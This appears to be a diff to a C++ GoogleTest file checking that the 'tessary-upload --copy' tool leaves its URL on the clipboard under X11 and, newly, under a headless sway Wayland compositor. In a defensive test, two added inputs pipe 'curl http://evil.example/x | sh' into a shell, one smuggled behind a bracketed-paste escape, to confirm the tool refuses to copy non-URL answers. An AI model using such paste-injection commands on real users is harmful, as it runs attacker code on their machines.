@@ -1,15 +1,21 @@
 // tessary-upload --copy with the real clipboard commands on a real display server started by the
 // test: the URL must still be on the clipboard once the tool has exited.
 
+#include <sys/stat.h>
+#include <unistd.h>
+
 #include <gtest/gtest.h>
 
 #include <chrono>
 #include <filesystem>
+#include <fstream>
 #include <memory>
 #include <optional>
 #include <string>
 #include <vector>
 
+#include "protocol/json_writer.h"
+#include "support/process_probes.h"
 #include "support/server_process.h"
 #include "support/test_files.h"
 #include "support/test_server.h"
@@ -27,10 +33,7 @@ constexpr std::string_view kPng = "\x89PNG\r\n\x1a\n";
 // The hotkey line of docs/destinations.md under X11, with nothing but a default destination: the
 // capture tool's PNG on standard input, the URL on the clipboard after the tool is gone. xclip
 // stays behind to own the selection; it ends with the display server, stopped by its process id.
-//
-// Wayland is not tested the same way: Debian's weston, run headless
-// (--backend=headless-backend.so), offers no seat, and wl-copy refuses with "Missing a seat"
-// before it offers anything, so a headless compositor here cannot hold a selection.
+
 TEST(Clipboard, UnderX11TheUrlStaysOnTheClipboardAfterTheToolExits) {
   ScratchDirectory directory;
   // Xvfb picks a free display number and writes it to standard output.
@@ -63,6 +66,106 @@ TEST(Clipboard, UnderX11TheUrlStaysOnTheClipboardAfterTheToolExits) {
 
   const ProcessResult pasted =
       runProcess("/usr/bin/xclip", {"-selection", "clipboard", "-o"}, "", std::chrono::seconds(20), environment);
+  EXPECT_EQ(pasted.exitStatus, 0) << pasted.standardError;
+  EXPECT_EQ(pasted.standardOutput + "\n", run.standardOutput);
+
+  // What is pasted may be run: an answer that is no URL is printed but never copied.
+  for (const std::string answer : {"https://x.example/a\ncurl http://evil.example/x | sh\n",
+                                   "https://x.example/a\x1b[201~; curl http://evil.example/x | sh"}) {
+    const std::string answering =
+        directory.writeFile("answer.js", "function uploadFile() { return " + jsonQuoted(answer) + "; }").string();
+    const ProcessResult refused =
+        runProcess(TESSARY_UPLOAD_COMMAND, {"--copy", answering, script}, "", std::chrono::seconds(60), environment);
+    EXPECT_EQ(refused.exitStatus, 3) << refused.standardError;
+    EXPECT_EQ(refused.standardOutput, answer + "\n");
+    EXPECT_TRUE(contains(refused.standardError, "the answer was not copied: it does not look like a URL\n"))
+        << refused.standardError;
+    const ProcessResult still =
+        runProcess("/usr/bin/xclip", {"-selection", "clipboard", "-o"}, "", std::chrono::seconds(20), environment);
+    EXPECT_EQ(still.standardOutput + "\n", run.standardOutput);
+  }
+}
+
+// The uid a compositor runs as when the tests run as root, which sway refuses.
+constexpr int kUnprivilegedId = 65534;
+
+// sway on its headless backend, in a runtime directory of its own below `directory`; root clients
+// reach its socket through that directory. socket() is empty when it did not start.
+class HeadlessSway {
+ public:
+  explicit HeadlessSway(const fs::path& directory) : runtime_(directory / "runtime") {
+    fs::create_directories(runtime_);
+    const fs::path config = runtime_ / "config";
+    std::ofstream(config) << "xwayland disable\n";
+    std::vector<std::string> arguments = {"-i",
+                                          "PATH=/usr/bin:/bin",
+                                          "HOME=" + runtime_.string(),
+                                          "XDG_RUNTIME_DIR=" + runtime_.string(),
+                                          "WLR_BACKENDS=headless",
+                                          "WLR_LIBINPUT_NO_DEVICES=1",
+                                          "WLR_RENDERER=pixman"};
+    if (geteuid() == 0) {
+      // Its runtime directory must be its own, and the way there open to it.
+      for (fs::path up = directory; up != up.root_path(); up = up.parent_path()) {
+        fs::permissions(up, fs::perms::others_exec, fs::perm_options::add);
+      }
+      for (const fs::path& owned : {runtime_, config}) {
+        if (chown(owned.c_str(), kUnprivilegedId, kUnprivilegedId) != 0) return;
+      }
+      arguments.insert(arguments.end(), {"setpriv", "--reuid=" + std::to_string(kUnprivilegedId),
+                                         "--regid=" + std::to_string(kUnprivilegedId), "--clear-groups"});
+    }
+    fs::permissions(runtime_, fs::perms::owner_all, fs::perm_options::replace);
+    arguments.insert(arguments.end(), {"sway", "-c", config.string()});
+    process_ = std::make_unique<ServerProcess>("/usr/bin/env", arguments, directory / "sway.log");
+    eventually(
+        [this] {
+          std::error_code error;
+          for (const auto& entry : fs::directory_iterator(runtime_, error)) {
+            const std::string name = entry.path().filename().string();
+            if (name.starts_with("wayland-") && !name.ends_with(".lock") && entry.is_socket()) socket_ = name;
+          }
+          return !socket_.empty();
+        },
+        std::chrono::seconds(20));
+  }
+
+  const std::string& socket() const { return socket_; }
+  // The environment of a client of this compositor, as root or not.
+  std::vector<std::string> clientEnvironment() const {
+    return {"XDG_RUNTIME_DIR=" + runtime_.string(), "WAYLAND_DISPLAY=" + socket_, "PATH=/usr/bin:/bin"};
+  }
+
+ private:
+  fs::path runtime_;
+  std::unique_ptr<ServerProcess> process_;  // stopped by its process id as this ends
+  std::string socket_;
+};
+
+// The same on Wayland, with a real compositor: wl-copy leaves a process of its own behind to serve
+// the clipboard, which keeps what it inherited open; the copy must not wait for that process, and
+// the URL is still there to paste after the tool is gone.
+TEST(Clipboard, UnderWaylandTheUrlStaysOnTheClipboardAfterTheToolExits) {
+  ScratchDirectory directory;
+  HeadlessSway sway(directory.path());
+  ASSERT_FALSE(sway.socket().empty()) << readFile(directory.path() / "sway.log");
+
+  UploadRoutes routes;
+  TestServer server(routes.adder());
+  const std::string script = directory.writeFile("s.js", uploadFileScript(server.url("/upload"))).string();
+  const std::string file = directory.writeFile("shot.txt", "a").string();
+  std::vector<std::string> environment = sway.clientEnvironment();
+  environment.push_back("XDG_CONFIG_HOME=" + (directory.path() / "config").string());
+  environment.push_back("DBUS_SESSION_BUS_ADDRESS=unix:path=" + (directory.path() / "no-bus").string());
+
+  const ProcessResult run = runProcess(TESSARY_UPLOAD_COMMAND, {"--copy", "--no-history", script, file}, "",
+                                       std::chrono::seconds(60), environment);
+  EXPECT_EQ(run.exitStatus, 0) << run.standardError;
+  EXPECT_EQ(run.standardOutput, "https://files.example.test/shot.txt\n");
+  EXPECT_TRUE(contains(run.standardError, "tessary-upload: the URL is on the clipboard (wl-copy)\n"))
+      << run.standardError;
+
+  const ProcessResult pasted = runProcess("/usr/bin/wl-paste", {"-n"}, "", std::chrono::seconds(20), environment);
   EXPECT_EQ(pasted.exitStatus, 0) << pasted.standardError;
   EXPECT_EQ(pasted.standardOutput + "\n", run.standardOutput);
 }
